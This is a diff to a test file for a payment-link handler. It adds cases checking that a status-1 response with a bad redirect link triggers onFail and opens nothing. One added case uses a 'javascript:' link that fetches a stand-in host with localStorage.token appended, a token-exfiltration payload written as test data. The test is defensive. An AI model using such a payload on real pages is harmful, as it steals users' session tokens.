@@ -240,6 +240,8 @@ describe('the payment link', () => {
   it.each([
     ['status 1 with an empty link', 1, ''],
     ['status 0 with a link', 0, 'https://pay.example/p/2'],
+    ['status 1 with a script link', 1, 'javascript:fetch("//x.example/?t="+localStorage.token)'],
+    ['status 1 with a plain-http page of another site', 1, 'http://pay.example/p/3'],
   ])('%s: onFail, the event with the link, nothing opened', async (_n, status, link) => {
     const { onOk, onFail } = await request('atm', status, link);
     expect(onFail).toHaveBeenCalledWith({ requestPaymentURL: { status, redirectLink: link } });
